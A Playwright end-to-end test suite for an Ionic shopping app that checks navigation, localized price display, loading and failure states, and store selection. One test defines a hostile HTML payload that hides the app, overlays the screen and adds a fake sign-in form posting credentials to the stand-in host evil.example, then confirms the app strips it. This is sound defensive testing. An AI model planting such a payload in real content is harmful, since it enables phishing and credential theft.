import { Page, Route } from '@playwright/test';
import { expect, test } from './fixtures';
import { TestShop } from './pages/account.page';
import { CategoryScreen, ProductDetailScreen } from './pages/catalog.page';
import { HomeScreen, serveBuildWith } from './pages/home.page';
import { snap } from './support';

/** The shop's REST interface; everything else (the app's files) stays reachable. */
const SHOP_API = /\/api\/rest\//;

/** A shop that does not answer at all: every request to it fails as without a connection. */
async function shopDown(page: Page): Promise<() => Promise<void>> {
  // Kept in a variable because `unroute` needs the same function to remove this handler and leave
  // other routes on the page alone.
  const refuse = (route: Route) => route.abort('connectionrefused');
  await page.route(SHOP_API, refuse);
  return () => page.unroute(SHOP_API, refuse);
}

/**
 * A slow shop: requests whose address matches are held until `release()`, then go on to the real
 * shop as they were sent.
 */
async function shopSlow(page: Page, path: RegExp): Promise<{ release: () => Promise<void> }> {
  const held: Route[] = [];
  let open = false;
  // While closed, the handler returns without settling the route, so the request stays pending and
  // the app sees a shop that has not answered yet.
  await page.route(path, (route) => (open ? route.continue() : void held.push(route)));
  return {
    release: async () => {
      // Opened before the held requests are sent on, so one arriving meanwhile passes straight
      // through instead of being held with nobody left to release it.
      open = true;
      // `splice(0)` empties the list as it hands the routes over, so a second `release()` does not
      // continue a route twice, which Playwright rejects.
      await Promise.all(held.splice(0).map((r) => r.continue()));
    },
  };
}

const arabic = (page: Page) =>
  serveBuildWith(page, (block) => {
    block.locale = 'ar_EG';
  });

/** The failure texts these journeys look for, in each build's language. */
const SAYS = {
  en: {
    product: 'Error getting product details. Please check your internet connectivity.',
    productToast: 'Error getting product details.',
    categories: 'Error retrieving categories.',
  },
  ar: {
    product: 'تعذّر جلب تفاصيل المنتج. يُرجى التحقق من اتصالك بالإنترنت.',
    productToast: 'تعذّر جلب تفاصيل المنتج.',
    categories: 'تعذّر جلب الفئات.',
  },
};

/**
 * Ionic keeps earlier pages in the DOM with `ion-page-hidden`. Leaving them out keeps the locator
 * on the page in view, where a second match would fail Playwright's strict mode.
 */
const failure = (page: Page) => page.locator('.ion-page:not(.ion-page-hidden) [data-testid="load-failed"]');

test.beforeEach(async ({ request }) => {
  await new TestShop(request).reset();
});

test.describe('a product opened straight from an address', () => {
  test('has a back button to its tab, and the tab shows its bar again', async ({ page }) => {
    const detail = new ProductDetailScreen(page);
    await detail.open(3);
    const back = page.locator('.ion-page:not(.ion-page-hidden) [data-testid="nav-back"]');
    await expect(back).toBeVisible();
    await expect(page.getByTestId('tab-bar')).toBeHidden();
    await snap(page, 'direct-product-back');
    await back.click();
    // The app was entered at the product's address, so there is no earlier screen to return to,
    // and the button has to lead to the tab's root.
    await expect(page).toHaveURL(/\/app\/home$/);
    await expect(page.getByTestId('home')).toBeVisible();
    await expect(page.getByTestId('tab-bar')).toBeVisible();
  });

  test('a category list and a deal lead back to their own tab', async ({ page }) => {
    const category = new CategoryScreen(page);
    await category.open(25, 'Sneakers');
    await expect(page.getByTestId('tab-bar')).toBeVisible();
    const back = page.locator('.ion-page:not(.ion-page-hidden) [data-testid="nav-back"]');
    await expect(back).toBeVisible();
    await snap(page, 'direct-category-back');
    await back.click();
    await expect(page).toHaveURL(/\/app\/home$/);

    await page.goto('/app/deals/3');
    await expect(new ProductDetailScreen(page).title).not.toBeEmpty();
    // The same `back` locator works after the second `goto`, since a locator is looked up afresh
    // at each use.
    await back.click();
    await expect(page).toHaveURL(/\/app\/deals$/);
  });

  test('the event list leads back to the home screen', async ({ page }) => {
    await page.goto('/app/events');
    await expect(page.getByTestId('event-list')).toBeVisible();
    await page.locator('.ion-page:not(.ion-page-hidden) [data-testid="nav-back"]').click();
    await expect(page).toHaveURL(/\/app\/home$/);
    await expect(page.getByTestId('home')).toBeVisible();
  });
});

test.describe('the product detail bar', () => {
  for (const lang of ['en', 'ar'] as const) {
    test(`shows the old price struck and apart from the offer, and the cart count at 0 (${lang})`, async ({ page }) => {
      if (lang === 'ar') await arabic(page);
      const detail = new ProductDetailScreen(page);
      await detail.open(3);
      const price = page.locator('.ion-page:not(.ion-page-hidden) [data-testid="detail-price"]');
      const old = price.getByTestId('detail-old-price');
      const offer = price.getByTestId('detail-offer-price');
      await expect(old).toBeVisible();
      expect(await old.evaluate((el) => getComputedStyle(el).textDecorationLine)).toContain('line-through');
      const text = (await price.innerText()).replace(/\s+/g, ' ').trim();
      expect(text).toBe(`${await old.innerText()} ${await offer.innerText()}`);
      expect(text).toMatch(lang === 'en' ? /^AED [\d,.]+ AED [\d,.]+$/ : /^[\d,.]+ AED [\d,.]+ AED$/);
      const [a, b] = [await old.boundingBox(), await offer.boundingBox()];
      // Apart: a gap between the two amounts, whichever way the line runs.
      expect(a && b && (lang === 'en' ? b.x - (a.x + a.width) : a.x - (b.x + b.width))).toBeGreaterThan(2);
      await expect(detail.cartBadge).toHaveText('0');
      await snap(page, `detail-prices-${lang}`);
    });
  }
});

test.describe('loading and failure', () => {
  test('a slow product shows a spinner, no lone currency and no tappable Add to Cart', async ({ page }) => {
    const slow = await shopSlow(page, /\/api\/rest\/basic\/products\/3(\?|$)/);
    await page.goto('/app/home/product/3');
    const detail = new ProductDetailScreen(page);
    await expect(page.locator('.ion-page:not(.ion-page-hidden) [data-testid="load-loading"]')).toBeVisible();
    await expect(page.locator('.ion-page:not(.ion-page-hidden) [data-testid="detail-price"]')).toHaveText('');
    await expect(detail.addToCart).toHaveAttribute('disabled');
    await snap(page, 'detail-loading');
    await slow.release();
    await expect(detail.title).not.toBeEmpty();
    await expect(detail.addToCart).not.toHaveAttribute('disabled');
  });

  for (const lang of ['en', 'ar'] as const) {
    test(`a dead shop: the product says so with "Try Again", which loads it once the shop is back (${lang})`, async ({
      page,
    }) => {
      if (lang === 'ar') await arabic(page);
      const back = await shopDown(page);
      await page.goto('/app/home/product/3');
      const detail = new ProductDetailScreen(page);
      await expect(failure(page)).toContainText(SAYS[lang].product);
      await expect(detail.toast(SAYS[lang].productToast)).toBeVisible();
      await expect(detail.addToCart).toHaveAttribute('disabled');
      await snap(page, `detail-failed-${lang}`);
      await back();
      await failure(page).getByTestId('load-retry').click();
      await expect(detail.title).not.toBeEmpty();
      await expect(failure(page)).toHaveCount(0);
    });
  }

  test('a slow category says nothing about being empty while its first page loads', async ({ page }) => {
    const slow = await shopSlow(page, /\/api\/rest\/basic\/products(\?|$)/);
    await page.goto('/app/home/category/25?category_name=Sneakers');
    const category = new CategoryScreen(page);
    await expect(category.screen).toBeVisible();
    await expect(page.getByTestId('loading')).toBeVisible();
    await expect(category.screen.getByTestId('category-empty')).toHaveCount(0);
    await snap(page, 'category-loading');
    await slow.release();
    await expect(category.tiles.first()).toBeVisible();
  });

  test('a dead shop: the category shows the failure with "Try Again", not "Category is empty"', async ({ page }) => {
    const back = await shopDown(page);
    await page.goto('/app/home/category/25?category_name=Sneakers');
    const category = new CategoryScreen(page);
    await expect(failure(page)).toContainText('Error occurred retrieving the category content.');
    await expect(category.screen.getByTestId('category-empty')).toHaveCount(0);
    await snap(page, 'category-failed');
    await back();
    await failure(page).getByTestId('load-retry').click();
    await expect(category.tiles).toHaveCount(30);
  });

  test("a cold home on a slow shop shows its placeholders, then the shop's sections", async ({ page }) => {
    // Neither the remote settings nor the store's data have come: the screen is not left blank.
    const slow = await shopSlow(page, SHOP_API);
    const home = new HomeScreen(page);
    await page.goto('/');
    await expect(home.categories.locator('[data-category-id^="-"]')).toHaveCount(5);
    await expect(home.categories.locator('[data-category-id^="-"]').first()).toBeVisible();
    await snap(page, 'home-cold-slow');
    await slow.release();
    await home.expectLoaded();
  });

  for (const lang of ['en', 'ar'] as const) {
    test(`a dead shop: home drops its placeholders and offers "Try Again" (${lang})`, async ({ page }) => {
      if (lang === 'ar') await arabic(page);
      const back = await shopDown(page);
      const home = new HomeScreen(page);
      await home.open();
      // The categories' failure: the remote settings' own shows beside it.
      const categories = failure(page).filter({ hasText: SAYS[lang].categories });
      await expect(categories).toBeVisible();
      await expect(home.categories).toHaveCount(0);
      await expect(home.specials).toHaveCount(0);
      await snap(page, `home-failed-${lang}`);
      await back();
      await categories.getByTestId('load-retry').click();
      await expect(home.categories.locator('[data-testid="category-tile"][data-category-id="3"]')).toBeVisible();
      await expect(home.categories.locator('[data-category-id^="-"]')).toHaveCount(0);
      await expect(failure(page)).toHaveCount(0);
      await snap(page, `home-retried-${lang}`);
    });
  }
});

test('the built-in selector takes the store a website names when the build has no country store for it', async ({
  page,
}) => {
  await serveBuildWith(page, (block) => {
    // The spread keeps the other store settings and replaces just the id. With 0 there, the start
    // leads to the selector.
    block.store = { ...(block.store as object), id: 0 };
    // The build knows only its first country store; the shop has six websites.
    block.stores = (block.stores as unknown[]).slice(0, 1);
  });
  const home = new HomeScreen(page);
  await page.goto('/');
  await expect(home.builtInSelector).toBeVisible();
  await home.storeRow('France').click();
  await expect(home.builtInSelector).toBeHidden();
  await expect(page.getByText('Please select a store')).toHaveCount(0);
  await home.expectLoaded();
  // France is not in the shortened list, so its id has to come from the shop. localStorage holds
  // strings, hence `'5'` and not the number.
  expect(await page.evaluate(() => localStorage.getItem('CapacitorStorage.store_id'))).toBe('5');
});

test.describe('a description the shop fills with more than text', () => {
  // Mixes formatting that should survive, a style rule that would hide the app, a fixed layer that
  // would cover the screen, a form with fields, and a plain link that the second test follows.
  const TAKEOVER =
    '<p>Hand-thrown <b>ceramic</b>, <em>warm</em> light.</p>' +
    '<style>ion-app{display:none}</style>' +
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">' +
    '<form action="https://evil.example/steal"><h2>Sign in</h2>' +
    '<input name="email" placeholder="E-mail"><input type="password" name="password">' +
    '<button type="submit">Sign in</button></form></div>' +
    '<p><a href="https://maker.example/lamps">The maker</a></p>';

  test.beforeEach(async ({ request }) => {
    // The file's own `beforeEach` runs before this one, so the description is written after the
    // reset and not wiped by it. Checking `ok()` stops the test here if the shop refuses the
    // change.
    expect((await request.post('/__test/products/1', { data: { description: TAKEOVER } })).ok()).toBe(true);
  });

  test('keeps its formatting, loses the form and the styles, and stays in its box', async ({ page }) => {
    const detail = new ProductDetailScreen(page);
    await detail.open(1);
    // Waits until the description is rendered; the counts of 0 that follow would pass on an empty
    // box as well.
    await expect(detail.desc.locator('b')).toHaveText('ceramic');
    await expect(detail.desc.locator('form, input, button, style, [style]')).toHaveCount(0);
    await expect(page.getByPlaceholder('E-mail')).toHaveCount(0);
    await expect(detail.addToCart).toBeVisible();
    const box = await detail.desc.boundingBox();
    // Both edges have to lie between 0 and 390 pixels: x 16 with width 358 ends at 374 and passes,
    // while width 380 ends at 396 and fails.
    expect(box && box.x >= 0 && box.x + box.width <= 390).toBe(true);
    await snap(page, 'detail-description-contained');
  });

  test('a link opens in the system browser and the app stays where it was, cart and all', async ({ page }) => {
    const detail = new ProductDetailScreen(page);
    await detail.open(1);
    // The reference shop switches the quantity selector on: the first tap opens it.
    await detail.addToCart.click();
    await detail.quantity(1).click();
    await expect(detail.cartBadge).toHaveText('1');
    const before = page.url();
    // The maker's site is the outside world: a page of its own stands in for it.
    await page
      .context()
      .route('https://maker.example/**', (route) =>
        route.fulfill({ contentType: 'text/html', body: '<h1>The maker</h1>' }),
      );
    // Awaited only after the click, because the popup may open before the click call returns. The
    // route above sits on the context, since a route on the page does not catch a popup's first
    // request.
    const popup = page.waitForEvent('popup');
    await detail.desc.getByRole('link', { name: 'The maker' }).click();
    const site = await popup;
    await site.waitForLoadState();
    expect(site.url()).toBe('https://maker.example/lamps');
    // An unchanged address, badge and title together show that the link did not navigate the app's
    // own page or lose the cart.
    expect(page.url()).toBe(before);
    await expect(detail.cartBadge).toHaveText('1');
    await expect(detail.title).toHaveText('Ceramic Table Lamp');
  });
});
